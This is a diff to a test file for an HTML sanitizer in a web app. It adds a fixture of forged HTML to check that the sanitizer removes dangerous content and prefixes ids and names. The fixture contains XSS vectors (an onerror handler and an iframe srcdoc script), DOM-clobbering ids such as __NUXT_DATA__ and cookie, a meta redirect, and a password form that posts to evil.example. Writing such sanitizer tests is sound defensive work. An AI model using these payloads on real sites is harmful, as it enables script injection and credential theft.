@@ -1,6 +1,7 @@
 import DOMPurify from 'isomorphic-dompurify'
 import { describe, expect, it } from 'vitest'
 import { sanitizeHtml } from '~/core/services/safety/sanitizeHtml'
+import { USER_CONTENT_PREFIX } from '~/core/services/safety/userContentIds'
 
 describe('sanitizeHtml', () => {
   it.each([
@@ -16,12 +17,29 @@ describe('sanitizeHtml', () => {
     expect(sanitizeHtml(html)).toBe(expected)
   })
 
-  it('keeps ids, classes and titles, and sends links to a new tab with the given rel', () => {
-    const html = '<div id="Cookies" class="TableContainer" title="t"><a href="https://ovaro.ro/x">a</a> <a href="mailto:a@b.ro">m</a></div>'
-    expect(sanitizeHtml(html)).toBe('<div id="Cookies" class="TableContainer" title="t"><a href="https://ovaro.ro/x" rel="noopener noreferrer" target="_blank">a</a> <a href="mailto:a@b.ro" rel="noopener noreferrer" target="_blank">m</a></div>')
+  it('keeps classes and titles, ids and names under the prefix, and sends links to a new tab with the given rel', () => {
+    const html = '<div id="Cookies" class="TableContainer" title="t"><a href="https://ovaro.ro/x" name="top">a</a> <a href="mailto:a@b.ro">m</a></div>'
+    expect(sanitizeHtml(html)).toBe(`<div class="TableContainer" title="t" id="${USER_CONTENT_PREFIX}Cookies"><a href="https://ovaro.ro/x" name="${USER_CONTENT_PREFIX}top" rel="noopener noreferrer" target="_blank">a</a> <a href="mailto:a@b.ro" rel="noopener noreferrer" target="_blank">m</a></div>`)
     expect(sanitizeHtml('<a href="https://x.ro" rel="opener">x</a>', { linkRel: 'noopener noreferrer nofollow' }))
       .toContain('rel="noopener noreferrer nofollow"')
     expect(sanitizeHtml('<a href="https://x.ro">x</a>')).toContain('rel="noopener noreferrer"')
+  })
+
+  // HTML that stands for the page's payload, with what a forged state would draw.
+  const forgedPayload = '<p>Descriere</p><div id="__NUXT_DATA__" data-ssr="true">[{"state":1},{"title":"Fals"}]</div>'
+    + '<img src="x" onerror="window.__ran = true"><iframe srcdoc="<script>parent.__ran = true</script>"></iframe>'
+    + '<form action="https://evil.example/steal"><input type="password" name="password"></form>'
+    + '<meta http-equiv="refresh" content="0;url=https://evil.example"><img name="cookie" src="y.png"><a id="location" href="https://x.ro">l</a>'
+
+  it.each([
+    ['a job or company description, or the terms', {}],
+    ['a blog excerpt', { allowedTags: ['p', 'em', 'strong', 'br', 'a'] }],
+  ])('in %s, HTML that stands for the payload or a document property keeps no id or name of them, and nothing that runs, frames, posts or leads away', (_case, options) => {
+    const clean = sanitizeHtml(forgedPayload, options)
+    const names = [...clean.matchAll(/\s(?:id|name)="([^"]*)"/g)].map(([, value = '']) => value)
+    expect(names.every(value => value.startsWith(USER_CONTENT_PREFIX))).toBe(true)
+    expect(clean).not.toMatch(/id="__NUXT_DATA__"|onerror|<iframe|srcdoc|<form|<input|<meta|refresh|evil\.example/i)
+    expect(clean).toContain('Descriere')
   })
 
   it('answers empty text for nothing', () => {
